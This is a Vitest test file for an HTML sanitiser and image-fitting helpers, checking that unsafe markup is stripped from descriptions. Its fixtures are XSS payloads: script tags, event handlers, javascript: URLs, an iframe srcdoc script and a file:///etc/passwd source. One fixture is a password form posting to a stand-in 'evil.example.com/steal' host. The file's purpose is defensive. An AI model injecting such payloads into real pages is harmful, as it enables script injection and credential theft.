// @vitest-environment jsdom
// Sanitising is checked in jsdom: happy-dom's parser lets DOMPurify keep script elements.
import { describe, expect, it } from 'vitest'
import { FIT_MEDIA_STYLE, fitImages, sanitizeHtml } from './html'

// The comparison is on the exact text after parsing and writing out again, so quotes are added
// (`src=x` becomes `src="x"`) and a bare `controls` gains an empty value.
describe('sanitizeHtml', () => {
  // Links and media follow different rules: a relative `src` stays while a relative `href` is
  // removed, leaving the link's text. One bad candidate drops the whole `srcset`. A form's
  // paragraph outlives the form, but a button's label goes with the button.
  it.each([
    // what runs
    ['<p>好<b>物</b></p><script>alert(1)</script>', '<p>好<b>物</b></p>'],
    ['<img src="a.png" onerror="alert(1)">', '<img src="a.png">'],
    ['<img src=x onerror="alert(1)">', '<img src="x">'],
    ['<p onclick="alert(1)" style="color:red">t</p>', '<p style="color:red">t</p>'],
    ['<svg onload="alert(1)"><circle r="4"/></svg><p>t</p>', '<p>t</p>'],
    // links keep only web addresses
    ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['<a href="mailto:a@example.com">m</a><a href="#top">h</a><a href="/rel">r</a>', '<a>m</a><a>h</a><a>r</a>'],
    ['<a href="https://a.example.com/x?y=1">x</a>', '<a href="https://a.example.com/x?y=1">x</a>'],
    // frames
    ['<iframe src="https://x.cn"></iframe><p>t</p>', '<p>t</p>'],
    ['<iframe srcdoc="<script>parent.alert(1)</script>"></iframe><p>t</p>', '<p>t</p>'],
    // forms and their controls, with or without an action; the form's own text stays
    ['<form action="https://evil.example.com/steal"><p>说明</p><input name="pwd"><button>提交</button></form>', '<p>说明</p>'],
    ['<form><textarea>x</textarea><select><option>a</option></select><button type="submit">确定</button></form><p>t</p>', '<p>t</p>'],
    ['<p>填写<input type="text" formaction="https://evil.example.com/"></p>', '<p>填写</p>'],
    // pictures and video stay, with addresses that may load
    ['<img src="https://img.example.com/a.png" style="width:100%">', '<img src="https://img.example.com/a.png" style="width:100%">'],
    ['<img src="data:image/svg+xml;base64,PHN2Zz4=">', '<img>'],
    ['<img srcset="https://a.example.com/1.png 1x, javascript:alert(1) 2x" src="https://a.example.com/1.png">', '<img src="https://a.example.com/1.png">'],
    ['<video src="https://v.example.com/a.mp4" poster="javascript:alert(1)" controls></video>', '<video src="https://v.example.com/a.mp4" controls=""></video>'],
    ['<video controls><source src="https://v.example.com/a.mp4" type="video/mp4"><source src="file:///etc/passwd"></video>', '<video controls=""><source src="https://v.example.com/a.mp4" type="video/mp4"><source></video>'],
  ])('%s', (dirty, clean) => {
    expect(sanitizeHtml(dirty)).toBe(clean)
  })

  // A number is not turned into text: 12 gives the empty text, not "12".
  it('gives the empty text for what is not text', () => {
    expect(sanitizeHtml(null)).toBe('')
    expect(sanitizeHtml(12)).toBe('')
  })
})

describe('fitImages', () => {
  // The style is changed property by property: `width:300px` becomes 100% in its place, the border
  // is kept and the height is added at the end. Writing the style back also normalises its
  // spacing. Without a picture the input is returned as it came.
  it.each([
    ['<IMG SRC="a.png">', '<img src="a.png" style="width: 100%; height: auto;">'],
    ['<p>a<img src="b.png" style="width:300px;border:1px solid red"></p>', '<p>a<img src="b.png" style="width: 100%; border: 1px solid red; height: auto;"></p>'],
    ['<p>no pictures</p>', '<p>no pictures</p>'],
    ['', ''],
  ])('%s', (html, fitted) => {
    expect(fitImages(html)).toBe(fitted)
  })

  // Sanitising comes first, because `fitImages` only restyles and would leave a handler or script
  // where it was.
  it('fits the pictures of a sanitised description', () => {
    expect(fitImages(sanitizeHtml('<Img src="https://x.cn/a.png" onload="alert(1)"><script>x()</script>'))).toBe('<img src="https://x.cn/a.png" style="width: 100%; height: auto;">')
  })

  // The `width` attribute of 900 survives, since only the style is touched; `max-width` then caps
  // it in a narrower view.
  it('at most the view\'s width, keeping a picture\'s own width', () => {
    expect(fitImages(sanitizeHtml('<IMG SRC="https://x.cn/a.png" width="900" onerror="x()"><script>y()</script>'), 'maxWidth')).toBe(
      '<img src="https://x.cn/a.png" width="900" style="max-width: 100%; height: auto;">',
    )
  })
})

// Unlike `fitImages`, this rule replaces the whole `style` attribute, so a picture's own
// `width:1200px` disappears instead of being merged.
describe('the media width rule', () => {
  // Built from the constant itself, because the attribute is set as raw text and must come out
  // without the added spaces seen in the `fitImages` results.
  const fit = `style="${FIT_MEDIA_STYLE}"`
  it.each([
    ['a picture tag in capitals', '<P>t</P><IMG SRC="https://img.example.com/a.png">', `<p>t</p><img src="https://img.example.com/a.png" ${fit}>`],
    ['a picture with its own style gets exactly the rule', '<img src="https://img.example.com/a.png" style="width:1200px">', `<img src="https://img.example.com/a.png" ${fit}>`],
    ['a video too', '<VIDEO src="https://v.example.com/a.mp4" controls></VIDEO>', `<video src="https://v.example.com/a.mp4" controls="" ${fit}></video>`],
    ['after sanitising: the script is gone, its handler too', '<img src="https://img.example.com/a.png" onerror="alert(1)"><script>alert(2)</script>', `<img src="https://img.example.com/a.png" ${fit}>`],
    ['other tags keep their style', '<p style="color:red">t</p>', '<p style="color:red">t</p>'],
  ])('%s', (_, dirty, clean) => {
    // The rule is added after sanitising, so the expected style is always the last attribute of
    // these tags, except where the element already had a style to overwrite.
    expect(sanitizeHtml(dirty, { fitMedia: true })).toBe(clean)
  })
})
